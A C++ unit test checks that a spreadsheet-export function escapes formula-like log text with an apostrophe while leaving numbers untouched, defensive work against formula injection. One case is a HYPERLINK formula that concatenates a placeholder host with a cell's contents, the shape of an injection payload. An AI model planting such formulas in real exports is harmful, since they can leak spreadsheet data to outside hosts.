// Texts from logs in spreadsheets: what would read as a formula is marked as text, nothing else.
#include "export/SpreadsheetText.h"

#include <gtest/gtest.h>

using namespace dz;

TEST(SpreadsheetText, FormulaStartsGetAnApostropheNumbersAndOtherTextsStay) {
    const struct {
        std::string_view text, written;
    } cases[] = {
        {"=HYPERLINK(\"http://x\"&A2,\"open\")", "'=HYPERLINK(\"http://x\"&A2,\"open\")"},
        {"+49 171 2345", "'+49 171 2345"},
        {"-Flux", "'-Flux"},
        {"-", "'-"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\tindent", "'\tindent"},
        {"\rreturn", "'\rreturn"},
        {"=", "'="},
        {"-1+2", "'-1+2"},
        {"-1e", "'-1e"},
        // Numbers read as numbers already.
        {"-12,5", "-12,5"},
        {"-0.25", "-0.25"},
        {"+3", "+3"},
        {"-.5", "-.5"},
        {"-1e-5", "-1e-5"},
        {"+2E+10", "+2E+10"},
        // Only the first character counts.
        {"Door", "Door"},
        {"E-Feld", "E-Feld"},
        {"a=b", "a=b"},
        {" =1", " =1"},
        {"'=1", "'=1"},
        {"", ""},
    };
    for (const auto& c : cases) EXPECT_EQ(SpreadsheetText(c.text), c.written) << c.text;
}
